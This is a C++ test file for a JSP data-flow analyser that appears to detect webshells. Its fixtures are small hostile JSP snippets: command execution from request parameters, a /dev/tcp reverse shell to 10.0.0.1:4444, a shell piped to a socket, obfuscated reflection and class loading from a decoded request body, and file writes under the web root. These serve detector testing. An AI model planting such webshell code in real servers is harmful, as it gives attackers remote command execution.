/*
 * Runs the flow analysis over small JSP pages and checks what it proves, what it merely suspects
 * and what it leaves alone. The table goes row by row through CheckFlowCase: language from the
 * path, then the gate, then Analyze, then the comparison with the wanted strength, rule part and
 * line. Two separate tests call the entry points directly, since the table cannot show them apart:
 * one asks the gate about a harmless page, the other skips the gate and gives Analyze a very long
 * page. No state is shared between tests, so their order does not matter.
 */
#include "flow/flow.h"
#include "flow_cases.h"

namespace qx::test {
namespace {

using flow::Strength;

// Carries one FlowCase and nothing else. It is a class of its own, apart from the .NET fixture, so
// that the Java rows form their own suite and can be selected or instantiated separately.
class JavaFlow : public ::testing::TestWithParam<FlowCase> {};

// The paths in this table end in .jsp, and in .jspx for the page written as XML. If LanguageOf
// stopped knowing one of these endings, the row would fail at the helper's first assertion and the
// page would not be analysed at all, so look at the language before the flow when many rows fail
// together.
TEST_P(JavaFlow, Verdict) { CheckFlowCase(GetParam()); }

INSTANTIATE_TEST_SUITE_P(
    Pages, JavaFlow,
    ::testing::Values(
        // Commands
        FlowCase{"ExecThroughVariable", "a.jsp",
                 "<html>\n<%\nString c = request.getParameter(\"c\");\nProcess p = Runtime.getRuntime().exec(c);\n%>",
                 Strength::kBlack, "command", 4},
        FlowCase{"ExecOfArrayBuiltAroundInput", "a.jsp",
                 "<% String[] a = new String[]{\"/bin/sh\", \"-c\", request.getParameter(\"x\")};\n"
                 "Runtime r = Runtime.getRuntime(); r.exec(a); %>",
                 Strength::kBlack, "command"},
        FlowCase{"ProcessBuilderFedByListAdd", "a.jsp",
                 "<% java.util.List<String> l = new java.util.ArrayList<>(); l.add(request.getHeader(\"X\"));\n"
                 "ProcessBuilder pb = new ProcessBuilder(l); pb.start(); %>",
                 Strength::kBlack, "command"},
        FlowCase{"FileManagerThatAlsoRunsCommands", "a.jsp",
                 "<%@ page import=\"java.io.*\" %><%\nString path = request.getParameter(\"path\");\n"
                 "String body = request.getParameter(\"body\");\nString cmd = request.getParameter(\"cmd\");\n"
                 "FileWriter w = new FileWriter(path); w.write(body); w.close();\n"
                 "if (cmd != null) { Process p = Runtime.getRuntime().exec(\"cmd /c \" + cmd); }\n%>",
                 Strength::kBlack, "request_to_command", 6},
        FlowCase{"ReverseShellThroughDevTcp", "a.jsp",
                 "<%\nRuntime.getRuntime().exec(new String[]{\"/bin/bash\", \"-c\", \"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\"});\n%>",
                 Strength::kBlack, "shell_to_network", 2},
        FlowCase{"ShellStreamsCopiedToASocket", "a.jsp",
                 "<%@ page import=\"java.net.*,java.io.*\" %><%\nSocket s = new Socket(\"10.0.0.1\", 4444);\n"
                 "Process p = Runtime.getRuntime().exec(\"cmd.exe\");\n"
                 "InputStream i = p.getInputStream(); OutputStream o = s.getOutputStream();\n%>",
                 Strength::kBlack, "shell_to_network", 3},
        FlowCase{"ShellStartedWithoutASocket", "a.jsp",
                 "<% if (request.getParameter(\"go\") != null) { Process p = Runtime.getRuntime().exec(\"cmd.exe\"); } %>",
                 Strength::kNone},
        FlowCase{"ExecWithConstantOnly", "a.jsp",
                 "<% if (request.getParameter(\"go\") != null) Runtime.getRuntime().exec(\"uptime\"); %>",
                 Strength::kNone},
        FlowCase{"ExecGuardedOnlyByComparison", "a.jsp",
                 "<% String m = request.getParameter(\"m\"); boolean b = m.equals(\"x\");\n"
                 "String cmd = b ? \"ls\" : \"id\"; Runtime.getRuntime().exec(cmd); %>",
                 Strength::kNone},
        // One level of page methods: parameters and returns
        FlowCase{"DeclaredMethodRunsItsParameter", "a.jsp",
                 "<%! void run(String what) throws Exception { Runtime.getRuntime().exec(what); } %>\n"
                 "<% run(request.getParameter(\"q\")); %>",
                 Strength::kBlack, "command"},
        FlowCase{"DeclaredMethodReturnsInput", "a.jsp",
                 "<%! String input(javax.servlet.http.HttpServletRequest r) { return r.getParameter(\"q\"); } %>\n"
                 "<% new ProcessBuilder(input(request)).start(); %>",
                 Strength::kBlack, "command"},
        // Class loading from the request body through decoding wrappers
        FlowCase{"DefineClassFromDecodedBody", "a.jsp",
                 "<%! class U extends ClassLoader { U(ClassLoader c) { super(c); }\n"
                 "  public Class g(byte[] b) { return super.defineClass(b, 0, b.length); } } %>\n"
                 "<% byte[] d = java.util.Base64.getDecoder().decode(request.getReader().readLine());\n"
                 "new U(this.getClass().getClassLoader()).g(d).newInstance(); %>",
                 Strength::kBlack, "class_loading"},
        // Reflection with names folded from literals
        FlowCase{"ReflectionNamesFromByteArrays", "a.jsp",
                 "<% Class c = Class.forName(new String(new byte[]{106,97,118,97,46,108,97,110,103,46,82,117,110,116,"
                 "105,109,101}));\n"
                 "Object rt = c.getMethod(\"getRun\" + \"time\").invoke(null);\n"
                 "c.getMethod(\"ex\" + \"ec\", String.class).invoke(rt, request.getParameter(\"c\")); %>",
                 Strength::kBlack, "reflection"},
        FlowCase{"ReflectionNamesInHex", "a.jsp",
                 "<% Class r = Class.forName(new String(javax.xml.bind.DatatypeConverter.parseHexBinary("
                 "\"6a6176612e6c616e672e52756e74696d65\")));\n"
                 "Object o = r.getMethod(new String(javax.xml.bind.DatatypeConverter.parseHexBinary(\"67657452756e74696d65\")))"
                 ".invoke(null);\n"
                 "r.getMethod(new String(javax.xml.bind.DatatypeConverter.parseHexBinary(\"65786563\")), String.class)"
                 ".invoke(o, request.getParameter(\"c\")); %>",
                 Strength::kBlack, "reflection", 3},
        FlowCase{"ClassFromProxyDefinerGivenInput", "a.jsp",
                 "<% java.lang.reflect.Method m = java.lang.reflect.Proxy.class.getDeclaredMethod(\"defineClass0\", "
                 "ClassLoader.class, String.class, byte[].class, int.class, int.class);\nm.setAccessible(true);\n"
                 "Class c = (Class) m.invoke(null, ClassLoader.getSystemClassLoader(), \"K\", b, 0, b.length);\n"
                 "out.println(c.getConstructor(String.class).newInstance(request.getParameter(\"c\"))); %>",
                 Strength::kBlack, "class_loading", 4},
        FlowCase{"ExpressionLanguageBuiltFromInput", "a.jsp",
                 "<% StringBuilder sb = new StringBuilder();\n"
                 "for (String p : request.getParameter(\"c\").split(\" \")) sb.append(\"'\").append(p).append(\"',\");\n"
                 "String e = \"${''.getClass().forName('javax.script.ScriptEngineManager').newInstance()"
                 ".getEngineByName('js').eval('\" + sb + \"')}\";\n"
                 "Object v = javax.el.ELManager.getExpressionFactory().createValueExpression(ctx, e, Object.class)"
                 ".getValue(ctx); %>",
                 Strength::kBlack, "code", 4},
        FlowCase{"ClassNameFromRequest", "a.jsp",
                 "<% Class.forName(request.getParameter(\"k\")).newInstance(); %>", Strength::kBlack, "reflection"},
        FlowCase{"BeansExpression", "a.jsp",
                 "<% java.beans.Expression e = new java.beans.Expression(Runtime.getRuntime(), \"exec\",\n"
                 "  new Object[]{request.getParameter(\"c\")}); e.getValue(); %>",
                 Strength::kBlack, "reflection"},
        // Script engines, also a script that names the request itself
        FlowCase{"ScriptEngineEval", "a.jsp",
                 "<% javax.script.ScriptEngine e = new javax.script.ScriptEngineManager().getEngineByName(\"js\");\n"
                 "e.eval(request.getParameter(\"s\")); %>",
                 Strength::kBlack, "code"},
        FlowCase{"ConstantScriptThatReadsTheRequest", "a.jsp",
                 "<% new javax.script.ScriptEngineManager().getEngineByName(\"js\").eval(\"var c = "
                 "request.getParameter('c'); java.lang.Runtime.getRuntime().exec(c);\"); %>",
                 Strength::kBlack, "command"},
        // JNDI and tunnels
        FlowCase{"JndiLookupOfInput", "a.jsp",
                 "<% new javax.naming.InitialContext().lookup(request.getParameter(\"u\")); %>", Strength::kBlack,
                 "jndi"},
        FlowCase{"JndiLookupOfConstant", "a.jsp",
                 "<% String n = request.getParameter(\"n\"); Object ds = new javax.naming.InitialContext()"
                 ".lookup(\"java:comp/env/jdbc/db\"); out.print(n); %>",
                 Strength::kNone},
        FlowCase{"SocketToHeaderHost", "a.jsp",
                 "<% String h = request.getHeader(\"X-HOST\"); int p = Integer.parseInt(request.getHeader(\"X-PORT\"));\n"
                 "java.nio.channels.SocketChannel.open(new java.net.InetSocketAddress(h, p)); %>",
                 Strength::kBlack, "socket"},
        // File writes
        FlowCase{"WriteRequestTextToRequestPath", "a.jsp",
                 "<%(new java.io.FileOutputStream(application.getRealPath(\"/\") + request.getParameter(\"f\")))"
                 ".write(request.getParameter(\"c\").getBytes());%>",
                 Strength::kBlack, "file_write", 1},
        FlowCase{"WriteUnderSiteRootAndSeparator", "a.jsp",
                 "<%new java.io.RandomAccessFile(application.getRealPath(\"/\")+\"/\"+request.getParameter(\"f\"), \"rw\")"
                 ".write(request.getParameter(\"c\").getBytes());%>",
                 Strength::kBlack, "file_write", 1},
        FlowCase{"WriteUnderPageChosenFolder", "a.jsp",
                 "<% String f = application.getRealPath(\"/upload/\") + \"/notes/\" + request.getParameter(\"f\");\n"
                 "new java.io.FileOutputStream(f).write(request.getParameter(\"c\").getBytes()); %>",
                 Strength::kSuspicious, "file_write"},
        FlowCase{"WriteOnNewStreamWithoutParentheses", "a.jsp",
                 "<%new java.io.FileOutputStream(application.getRealPath(\"/\")+request.getParameter(\"f\"))"
                 ".write(java.util.Base64.getDecoder().decode(request.getParameter(\"c\")));%>",
                 Strength::kBlack, "file_write"},
        FlowCase{"DownloadedBytesWrittenToRequestPath", "a.jsp",
                 "<% java.io.InputStream in = new java.net.URL(request.getParameter(\"u\")).openStream();\n"
                 "byte[] b = new byte[4096]; java.io.ByteArrayOutputStream o = new java.io.ByteArrayOutputStream();\n"
                 "int n; while ((n = in.read(b)) != -1) o.write(b, 0, n);\n"
                 "new java.io.FileOutputStream(request.getParameter(\"f\")).write(o.toByteArray()); %>",
                 Strength::kBlack, "file_write", 4},
        FlowCase{"WebSocketMessageToShell", "a.jsp",
                 "<%! public static class E extends javax.websocket.Endpoint {\n"
                 "  public void onMessage(String s) { try { Runtime.getRuntime().exec(new String[]{\"sh\", \"-c\", s}); }"
                 " catch (Exception e) {} } } %>\n<% String p = request.getParameter(\"path\"); %>",
                 Strength::kBlack, "command", 2},
        FlowCase{"WriteThroughWriterChain", "a.jsp",
                 "<% String p = request.getParameter(\"p\");\n"
                 "java.io.PrintWriter w = new java.io.PrintWriter(new java.io.FileWriter(p));\n"
                 "w.println(request.getParameter(\"t\")); %>",
                 Strength::kBlack, "file_write", 3},
        FlowCase{"ReadOnlyFileIsNoWrite", "a.jsp",
                 "<% java.io.RandomAccessFile f = new java.io.RandomAccessFile(request.getParameter(\"p\"), \"r\");\n"
                 "out.println(f.readLine()); %>",
                 Strength::kNone},
        // Source forms
        FlowCase{"JspxCdataSplitAndEntities", "a.jspx",
                 "<jsp:root xmlns:jsp=\"http://java.sun.com/JSP/Page\" version=\"2.0\"><jsp:scriptlet><![CDATA[String "
                 "c = request.getParam]]><![CDATA[eter(\"c\");]]> if (c != null &amp;&amp; c.length() &gt; 0) "
                 "Runtime.getRuntime().exec(c);</jsp:scriptlet></jsp:root>",
                 Strength::kBlack, "command"},
        FlowCase{"UnicodeEscapedSource", "a.jsp",
                 "<% \\u0052untime.getRuntime().\\u0065xec(request.\\u0067etParameter(\"c\")); %>", Strength::kBlack,
                 "command"},
        FlowCase{"TruncatedPage", "a.jsp",
                 "<% String c = request.getParameter(\"c\"); if (c != null) { Runtime.getRuntime().exec(c", Strength::kBlack,
                 "command"},
        FlowCase{"NamesInCommentsOnly", "a.jsp",
                 "<%-- Runtime.getRuntime().exec(request.getParameter(\"c\")) --%>\n<% // exec(request.getParameter(x))\n"
                 "out.print(request.getParameter(\"n\")); %>",
                 Strength::kNone},
        FlowCase{"DirectoryListingOfRequestPath", "a.jsp",
                 "<% java.io.File d = new java.io.File(request.getParameter(\"d\")); for (java.io.File f : d.listFiles())"
                 " out.println(f); %>",
                 Strength::kSuspicious, "directory_listing"}),
    [](const ::testing::TestParamInfo<FlowCase>& info) { return std::string(info.param.name); });

// Asks WorthParsing itself. Through CheckFlowCase a page like this would pass as kNone even if the
// gate let it in and the analysis then found nothing, so a gate that had become too wide would go
// unnoticed.
TEST(JavaFlowGate, LegitimatePageWithoutSinkIsNotParsed) {
  // The page has a real source, a request parameter, and prints it back, but calls nothing that
  // runs code, starts a process or writes a file. A source alone must therefore not be enough to
  // open the gate.
  const std::string page =
      "<%@ page contentType=\"text/html\" %><html><% String n = request.getParameter(\"name\"); %>"
      "Hello <%= n %></html>";
  // The language is given outright, so this check does not depend on LanguageOf or on a file name.
  EXPECT_FALSE(flow::WorthParsing(flow::Language::kJava, page));
}

// Guards both sides of the bound on following values from variable to variable: a very long chain
// must come to an end without a false finding, and a short one must still be proved. No time is
// measured; an analysis that did not end would show as a hanging test.
TEST(JavaFlowBounds, HugeGeneratedPageFinishesAndStaysClean) {
  // a0 is the head of the chain and the one variable filled straight from the request. The
  // scriptlet opened here stays open until the sink line closes it.
  std::string page = "<% String a0 = request.getParameter(\"a\");\n";
  // Each pass declares one variable from the one before, for i from 1 to 19999: a1 = a0 + "x", a2
  // = a1 + "x", and so on up to a19999. With a0 that makes 20000 declarations on as many lines,
  // close to 600,000 bytes of text, and request data would have to travel 19999 steps to reach the
  // last name.
  for (int i = 1; i < 20000; ++i)
    page += "String a" + std::to_string(i) + " = a" + std::to_string(i - 1) + " + \"x\";\n";
  // The end of the chain is only printed, while exec gets the literal "date". The right verdict is
  // thus kNone however far the analysis follows the chain, and the test does not depend on where
  // the bound lies. Passing a19999 to exec would turn it into a test of the bound's size.
  page += "out.print(a19999); Runtime.getRuntime().exec(\"date\"); %>";
  // Analyze is called without the gate, so the long page really is handed to the analysis. Asking
  // WorthParsing first could let the test pass without reading the chain.
  EXPECT_EQ(flow::Analyze(flow::Language::kJava, page).strength, flow::Strength::kNone);
  // The chain reaches a sink: the fixed point is bounded but still proves it when short.
  std::string short_chain = "<% String a0 = request.getParameter(\"a\"); String a1 = a0 + \"-\";"
                            " String a2 = a1.trim(); Runtime.getRuntime().exec(a2); %>";
  // Here the data takes two steps, a0 to a1 by concatenation and a1 to a2 through trim(), before
  // exec receives a2. A bound set so low that it gives up on these steps, or a trim() that lost
  // the request data, would pass the long page above and fail here.
  EXPECT_EQ(flow::Analyze(flow::Language::kJava, short_chain).strength, flow::Strength::kBlack);
}

}  // namespace
}  // namespace qx::test
